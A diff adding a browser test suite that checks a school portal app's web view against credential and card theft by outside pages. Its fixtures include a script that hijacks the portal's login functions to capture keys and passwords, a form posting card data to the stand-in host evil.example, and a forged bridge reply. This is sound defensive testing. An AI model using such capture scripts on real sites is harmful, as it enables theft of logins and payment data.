@@ -1,0 +1,326 @@
+// The portal screen's state in Chromium against the portal emulator, with pages of other
+// sites that try what an attacker would: the card checkout (an outside page the rules keep
+// inside) and a foreign host, each served by a loopback server under its real origin.
+import { createServer, type IncomingMessage, type Server } from 'http';
+import type { AddressInfo } from 'net';
+import type { Browser } from 'playwright-core';
+import { fakes, registerSecret, storeLogin, type StoredLogin } from '../../test/helpers';
+import { launchChromium } from '../../test/chromium';
+import { AppChangeNotifier } from '../../src/startup/app_change_notifier';
+import { Constants, OUTSIDE_HOSTS, type EnvironmentConfig } from '../../src/core/constants';
+import { installPlatform } from '../../src/platform';
+import { UlvexElevWebViewWidgetState } from '../../src/portal/ulvex_elev_in_app_webview_state';
+import { startEmulator, type PortalEmulator } from '../portal-emulator/emulator';
+import { ChromiumWebViewPort, hostPortalScreen, type ChromiumWebView, type ChromiumWebViewOptions } from './index';
+
+const CHECKOUT = `https://${OUTSIDE_HOSTS.cardCheckout}`;
+const FOREIGN = 'https://evil.example';
+
+/** Reports every call of the portal's page functions to its own server, so nothing is missed. */
+const RECORDER = `<script>
+  function report(what) {
+    var x = new XMLHttpRequest();
+    x.open('POST', '/got', false);
+    x.send(what);
+  }
+  window.ULVEXlogin = {
+    insertAuthKeyAndSubmit: function (key) { report('key ' + key); },
+    insertCredentialsAndSubmit: function (user, password) { report('password ' + user + ' ' + password); }
+  };
+  window.updateBiometricStatus = function (enabled) { report('status ' + enabled); };
+  window.initBioSettings = function () { report('settings ' + [].slice.call(arguments)); };
+</script>`;
+
+const OUTSIDE_PAGES: Record<string, string> = {
+  '/': `${RECORDER}<h1>Betaling</h1>
+    <form id="pay" method="post" action="${FOREIGN}/collect"><input name="card" value="4111"></form>
+    <button id="open" onclick="window.open('${FOREIGN}/popup')">open</button>
+    <button id="open-portal" onclick="window.open(window.portal + '/')">open portal</button>`,
+  // Takes the evaluation's id from the bridge's global, which it defines before the app's script runs.
+  '/forge': `<script>
+    window.__ulvexBridge = { send: function (text) {
+      window.ReactNativeWebView.postMessage(text.slice(0, 32) + JSON.stringify({ ok: true, value: 99999 }));
+    } };
+  </script><h1>Betaling</h1>`,
+  '/collect': '<h1>Collected</h1>',
+  '/popup': '<h1>Popup</h1>',
+  '/auto-open': `<script>window.open('${FOREIGN}/popup')</script>`,
+};
+
+let emulator: PortalEmulator;
+let outsideServer: Server;
+let outside: string;
+let browser: Browser;
+/** What the outside pages received: the recorder's reports and every request. */
+const got: string[] = [];
+const outsideRequests: string[] = [];
+const brand: EnvironmentConfig = Constants._config;
+
+function readBody(req: IncomingMessage): Promise<string> {
+  return new Promise((resolve) => {
+    let body = '';
+    req.on('data', (c: Buffer) => (body += c.toString('utf8')));
+    req.on('end', () => resolve(body));
+  });
+}
+
+beforeAll(async () => {
+  emulator = await startEmulator({ studentPort: 0, erpPort: 0 });
+  outsideServer = createServer(async (req, res) => {
+    const path = req.url ?? '';
+    const body = await readBody(req);
+    outsideRequests.push(`${req.method} ${path}`);
+    if (path === '/got') got.push(body);
+    const page = OUTSIDE_PAGES[path.split('?')[0]];
+    res.writeHead(page ? 200 : 404, { 'content-type': 'text/html; charset=utf-8' });
+    res.end(`<!doctype html><html><head>${page ?? ''}</head><body></body></html>`);
+  });
+  await new Promise<void>((resolve) => outsideServer.listen(0, '127.0.0.1', resolve));
+  outside = `http://127.0.0.1:${(outsideServer.address() as AddressInfo).port}`;
+  browser = await launchChromium();
+}, 30_000);
+
+afterAll(async () => {
+  Constants._config = brand;
+  await browser?.close();
+  await emulator?.close();
+  await new Promise((resolve) => outsideServer?.close(resolve));
+});
+
+beforeEach(() => {
+  got.length = 0;
+  outsideRequests.length = 0;
+});
+
+async function until(check: () => boolean | Promise<boolean>, ms = 5000): Promise<boolean> {
+  const end = Date.now() + ms;
+  while (!(await check())) {
+    if (Date.now() > end) return false;
+    await new Promise((r) => setTimeout(r, 10));
+  }
+  return true;
+}
+
+async function openScreen(stored: StoredLogin, options: ChromiumWebViewOptions = {}) {
+  const f = fakes();
+  storeLogin(stored);
+  installPlatform({ ...f, webView: new ChromiumWebViewPort(browser) });
+  Constants._config = { ...brand, STUDENT_PAGE_URL: emulator.studentUrl, ERP_PAGE_URL: emulator.erpUrl };
+  const screen = new UlvexElevWebViewWidgetState({
+    initialUrl: `${emulator.studentUrl}/`,
+    pendingFcmToken: Promise.resolve('tok'),
+    ref: new AppChangeNotifier(),
+  });
+  screen.build();
+  const view: ChromiumWebView = await hostPortalScreen(screen, browser, { ...options, hosts: { [CHECKOUT]: outside, [FOREIGN]: outside } });
+  await view.waitForLoad();
+  await until(() => f.urlLauncher.closes >= 1);
+  await view.page.evaluate(`window.portal = ${JSON.stringify(emulator.studentUrl)}`);
+  return { f, screen, view };
+}
+
+/** Loads the portal's login page and waits until the app has handled its load. */
+async function loginPage(view: ChromiumWebView): Promise<void> {
+  const f = fakes();
+  const closes = f.urlLauncher.closes;
+  view.loadUrl(`${emulator.studentUrl}/`);
+  await view.waitForLoad((u) => u === `${emulator.studentUrl}/`);
+  await until(() => f.urlLauncher.closes > closes);
+  await view.idle();
+}
+
+/** The page leaves for the checkout `delay` ms after `before` runs in it. */
+function leaveAfter(view: ChromiumWebView, delay: number, before: string): Promise<void> {
+  return view.page.evaluate(`${before}; setTimeout(function () { location.href = ${JSON.stringify(CHECKOUT + '/')}; }, ${delay});`);
+}
+
+/**
+ * Until the checkout has loaded and every script the app sent has reached a page. A login
+ * script that reached the portal submits its form, and the page may never leave.
+ */
+async function settled(view: ChromiumWebView, delay: number): Promise<void> {
+  const loads = view.loads.length;
+  const left = () => view.page.url() === `${CHECKOUT}/` && view.loads.at(-1) === `${CHECKOUT}/`;
+  // the portal answered the submitted login form: the page is gone, and its timer with it
+  const stayed = () => view.loads.slice(loads).some((u) => u === `${emulator.studentUrl}/login`);
+  await until(() => left() || stayed(), delay + 400);
+  await view.idle();
+  await view.page.waitForTimeout(30);
+  await view.idle();
+}
+
+// 0 to 100 ms: before the app's own test of the address, between it and the script's arrival, after it.
+const DELAYS = Array.from({ length: 19 }, (_, i) => Math.round((i * 100) / 18));
+
+const MODES: [string, ChromiumWebViewOptions][] = [
+  ['current web views', {}],
+  ['old web views (messages carry the top page\'s address)', { legacyBridge: true }],
+];
+
+describe.each(MODES)('a portal page that leaves for the checkout at once, %s', (_mode, options) => {
+  const KEY = 'stored-key-7f3a';
+  const PASSWORD = "pa'ss-9c1e";
+
+  // Each row: the page asks for something that brings a script with the login or the
+  // biometric state, then navigates to the checkout `delay` ms later.
+  test.each([
+    ['the stored key after a biometric login', { auth_key: KEY, biometrics_enabled: true, has_been_prompted_biometric_auth: true }, '{"attemptBioAuth":true}'],
+    ['the stored password after a biometric login', { username: 'elev', password: PASSWORD, biometrics_enabled: true, has_been_prompted_biometric_auth: true }, '{"attemptBioAuth":true}'],
+    ['the biometric status after a setting change', { auth_key: KEY, has_been_prompted_biometric_auth: true }, '{"bioAuthSettingChange":true}'],
+  ] as const)('the checkout never receives %s', async (_what, stored, message) => {
+    registerSecret(KEY);
+    registerSecret(PASSWORD);
+    const { f, screen, view } = await openScreen(stored, options);
+    try {
+      const rows: string[] = [];
+      for (const delay of DELAYS) {
+        await loginPage(view);
+        await leaveAfter(view, delay, `console.log(${JSON.stringify(message)})`);
+        await settled(view, delay);
+        rows.push(`${delay} ms: ${got.splice(0).join(', ') || 'nothing'}`);
+      }
+      expect(rows).toEqual(DELAYS.map((d) => `${d} ms: nothing`));
+      // the prompts happened: the rows did race the app's scripts
+      expect(f.biometric.prompts.length).toBeGreaterThan(0);
+    } finally {
+      screen.dispose();
+      await view.close();
+    }
+  }, 60_000); // 19 rows of page loads in a browser shared with the other tests
+});
+
+describe.each(MODES)('a portal page that leaves for the checkout as it loads, %s', (_mode, options) => {
+  // The emulator's login page stands for both: the app picks its script by the path.
+  test.each([
+    ['the biometric status sent after the load of /', '/'],
+    ['the biometric settings sent after the load of /profil', '/profil'],
+  ])('the checkout never receives %s', async (_what, path) => {
+    const { screen, view } = await openScreen({ auth_key: 'k', biometrics_enabled: true, has_been_prompted_biometric_auth: true }, options);
+    try {
+      // The page as the emulator serves it, leaving `delay` ms after its own load event.
+      await view.page.route('**/*?leave=*', async (route) => {
+        const delay = Number(new URL(route.request().url()).searchParams.get('leave'));
+        const response = await route.fetch({ url: `${emulator.studentUrl}/` });
+        const leave = `<script>addEventListener('load', function () { setTimeout(function () { location.href = ${JSON.stringify(CHECKOUT + '/')}; }, ${delay}); });</script>`;
+        await route.fulfill({ response, body: (await response.text()).replace('</body>', `${leave}</body>`) });
+      });
+      const rows: string[] = [];
+      for (const delay of DELAYS) {
+        const url = `${emulator.studentUrl}${path}?leave=${delay}`;
+        view.loadUrl(url);
+        await view.waitForLoad((u) => u === url);
+        await settled(view, delay);
+        rows.push(`${delay} ms: ${got.splice(0).join(', ') || 'nothing'}`);
+      }
+      expect(rows).toEqual(DELAYS.map((d) => `${d} ms: nothing`));
+    } finally {
+      screen.dispose();
+      await view.close();
+    }
+  }, 60_000); // 19 rows of page loads in a browser shared with the other tests
+});
+
+describe('loads the rules never see', () => {
+  test('a POST form from the checkout to a foreign host: the foreign page is not shown, the web view is back on the checkout', async () => {
+    const { f, screen, view } = await openScreen({});
+    try {
+      view.loadUrl(`${CHECKOUT}/`);
+      await view.waitForLoad((u) => u === `${CHECKOUT}/`);
+      const asked = view.navigations.length;
+      await view.page.evaluate(`document.getElementById('pay').submit()`);
+      // Android does not offer the POST; its load start is checked.
+      await until(() => f.crashReporting.lines.some((l) => l.startsWith('Stopped a load')));
+      await until(async () => (await view.currentUrl()) === `${CHECKOUT}/` && view.loads.at(-1) === `${CHECKOUT}/`);
+      await view.idle();
+      expect(view.navigations.length).toBe(asked);
+      expect(outsideRequests).toContain('POST /collect');
+      expect(f.crashReporting.lines).toContain(`Stopped a load the navigation rules keep out of the web view: ${FOREIGN}/collect`);
+      expect(await view.currentUrl()).toBe(`${CHECKOUT}/`);
+      expect(await view.page.textContent('h1')).toBe('Betaling');
+      // nothing is opened outside for a load that was stopped
+      expect([...f.urlLauncher.defaults, ...f.inAppBrowser.opened, ...f.urlLauncher.external]).toEqual([]);
+    } finally {
+      screen.dispose();
+      await view.close();
+    }
+  }, 15_000); // page loads in a shared browser
+
+  test('going back is not offered either; a page of the portal passes the load check', async () => {
+    const { f, screen, view } = await openScreen({});
+    try {
+      view.loadUrl(`${emulator.studentUrl}/innlogging`);
+      await view.waitForLoad((u) => u === `${emulator.studentUrl}/`);
+      const asked = view.navigations.length;
+      await view.page.evaluate('history.back()');
+      await until(() => view.loads.length >= 3);
+      await view.idle();
+      expect(view.navigations.length).toBe(asked);
+      expect(f.crashReporting.lines.filter((l) => l.startsWith('Stopped a load'))).toEqual([]);
+    } finally {
+      screen.dispose();
+      await view.close();
+    }
+  }, 15_000); // page loads in a shared browser
+});
+
+describe('the resume check', () => {
+  test.each(MODES)('a top page that defines the bridge\'s global first and answers is not heard, %s', async (_mode, options) => {
+    const { f, screen, view } = await openScreen({}, options);
+    try {
+      const answers: string[] = [];
+      for (const delay of [0, 2, 5, 10, 20, 40]) {
+        await loginPage(view);
+        const linesBefore = f.crashReporting.lines.length;
+        await view.page.evaluate(`setTimeout(function () { location.href = ${JSON.stringify(CHECKOUT + '/forge')}; }, ${delay});`);
+        await screen.handleAppResumed('resumed');
+        answers.push(...f.crashReporting.lines.slice(linesBefore).filter((l) => l.startsWith('documentLength: ')));
+        await until(() => view.page.url() === `${CHECKOUT}/forge`, 2000);
+      }
+      // asked itself, the page does not get the id through its global: the answer is the real length
+      view.loadUrl(`${CHECKOUT}/forge`);
+      await view.waitForLoad((u) => u === `${CHECKOUT}/forge`);
+      const linesBefore = f.crashReporting.lines.length;
+      await screen.handleAppResumed('resumed');
+      answers.push(...f.crashReporting.lines.slice(linesBefore).filter((l) => l.startsWith('documentLength: ')));
+      expect(answers.at(-1)).toMatch(/^documentLength: \d+$/);
+      expect(answers).not.toContain('documentLength: 99999');
+    } finally {
+      screen.dispose();
+      await view.close();
+    }
+  }, 30_000); // page loads in a shared browser
+});
+
+describe('new windows', () => {
+  test('window.open after a tap loads in the web view when the rules allow it; a foreign one opens outside; without a tap nothing opens', async () => {
+    const { f, screen, view } = await openScreen({});
+    try {
+      view.loadUrl(`${CHECKOUT}/`);
+      await view.waitForLoad((u) => u === `${CHECKOUT}/`);
+      await view.page.evaluate(`window.portal = ${JSON.stringify(emulator.studentUrl)}`);
+
+      await view.page.click('#open');
+      await until(() => f.urlLauncher.defaults.length === 1);
+      expect(f.urlLauncher.defaults).toEqual([`${FOREIGN}/popup`]);
+      expect(await view.currentUrl()).toBe(`${CHECKOUT}/`);
+
+      // a page's own script, with no tap
+      view.loadUrl(`${CHECKOUT}/auto-open`);
+      await view.waitForLoad((u) => u === `${CHECKOUT}/auto-open`);
+      await view.page.waitForTimeout(200);
+      expect(f.urlLauncher.defaults).toHaveLength(1);
+      view.loadUrl(`${CHECKOUT}/`);
+      await view.waitForLoad((u) => u === `${CHECKOUT}/`);
+      await view.page.evaluate(`window.portal = ${JSON.stringify(emulator.studentUrl)}`);
+
+      const portal = view.waitForLoad((u) => u === `${emulator.studentUrl}/`);
+      await view.page.click('#open-portal');
+      await portal;
+      expect(view.context.pages()).toEqual([view.page]);
+      expect(outsideRequests).not.toContain('GET /popup');
+    } finally {
+      screen.dispose();
+      await view.close();
+    }
+  }, 15_000); // page loads in a shared browser
+});
